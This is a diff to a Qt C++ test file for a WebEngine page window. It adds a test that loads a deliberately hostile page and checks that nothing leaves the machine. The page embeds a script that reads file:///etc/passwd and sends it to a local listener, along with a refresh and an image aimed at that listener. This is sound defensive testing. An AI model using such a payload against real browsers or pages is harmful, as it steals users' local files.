@@ -9,14 +9,18 @@
 
 #include <QApplication>
 #include <QDesktopServices>
+#include <QLabel>
 #include <QMainWindow>
 #include <QMenuBar>
 #include <QPointer>
+#include <QTcpServer>
 #include <QTemporaryDir>
 #include <QTemporaryFile>
 #include <QTest>
 #include <QWebEnginePage>
+#include <QWebEngineScript>
 #include <QWebEngineView>
+#include <csignal>
 #include <cstdio>
 #include <unistd.h>
 
@@ -79,10 +83,12 @@ QWebEngineView* viewOf(QWidget* window) {
 QString bodyText(QWebEngineView* view) {
     QString text;
     bool done = false;
-    view->page()->runJavaScript(u"document.body.innerText"_s, [&](const QVariant& value) {
-        text = value.toString();
-        done = true;
-    });
+    // The page runs no script of its own; the test's runs beside it.
+    view->page()->runJavaScript(u"document.body.innerText"_s, QWebEngineScript::ApplicationWorld,
+                                [&](const QVariant& value) {
+                                    text = value.toString();
+                                    done = true;
+                                });
     return QTest::qWaitFor([&] { return done; }, 60000) ? text : u"<no answer>"_s;
 }
 
@@ -198,7 +204,8 @@ private Q_SLOTS:
         FileOpener opener;
         QDesktopServices::setUrlHandler(u"file"_s, &opener, "open");
         const auto unset = qScopeGuard([] { QDesktopServices::unsetUrlHandler(u"file"_s); });
-        view->page()->runJavaScript(u"document.getElementById('csv').click()"_s);
+        view->page()->runJavaScript(u"document.getElementById('csv').click()"_s,
+                                    QWebEngineScript::ApplicationWorld);
         QTRY_COMPARE_WITH_TIMEOUT(opener.opened, QList<QUrl>{QUrl::fromLocalFile(csv)}, 60000);
         QCOMPARE(view->url(), QUrl::fromLocalFile(page));
         window->setMenuBar(false);
@@ -209,6 +216,40 @@ private Q_SLOTS:
         main->close();
         QTRY_VERIFY_WITH_TIMEOUT(main.isNull(), 10000);
         QVERIFY_THROWS_EXCEPTION(Failure, window->Navigate(page));
+    }
+
+    // A page holding what hostile data could put there (its own script, an
+    // image and a refresh that would carry a local file to a server) sends
+    // nothing anywhere; a page whose process dies leaves a message in its
+    // place, not a grey window.
+    void lockedDownWindow() {
+        QTcpServer listener;
+        QVERIFY(listener.listen(QHostAddress::LocalHost));
+        int requests = 0;
+        connect(&listener, &QTcpServer::newConnection, [&] { ++requests; });
+        const QString remote = u"http://127.0.0.1:%1/x"_s.arg(listener.serverPort());
+        const QString page = dir_.filePath(u"vlicrd1.htm"_s);
+        writePage(page,
+                  kCharset + u"<meta http-equiv='refresh' content='0;url="_s + remote + u"'>"_s,
+                  u"<img src='"_s + remote +
+                      u"'><script>fetch('file:///etc/passwd')"
+                      ".then(r => r.text()).then(t => { location = '"_s +
+                      remote + u"?' + t; });</script>פריט"_s);
+        BuiltInPageWindowFactory factory;
+        showPage(factory, page, u"כרטיס פריט"_s);
+        QMainWindow* main = shownWindows().first();
+        QWebEngineView* view = viewOf(main);
+        QTRY_COMPARE_WITH_TIMEOUT(bodyText(view), u"פריט"_s, 60000);
+        QTest::qWait(1500);
+        QCOMPARE(requests, 0);
+        QCOMPARE(view->url(), QUrl::fromLocalFile(page));
+        QCOMPARE(main->windowTitle(), u"כרטיס פריט"_s);
+
+        const qint64 pid = view->page()->renderProcessPid();
+        QVERIFY(pid > 0);
+        ::kill(static_cast<pid_t>(pid), SIGKILL);
+        QTRY_VERIFY_WITH_TIMEOUT(main->findChild<QWidget*>(u"pageLost"_s), 60000);
+        QVERIFY(main->findChild<QLabel*>(u"pageLostText"_s)->text().startsWith(u"הדף גדול"_s));
     }
 };
 
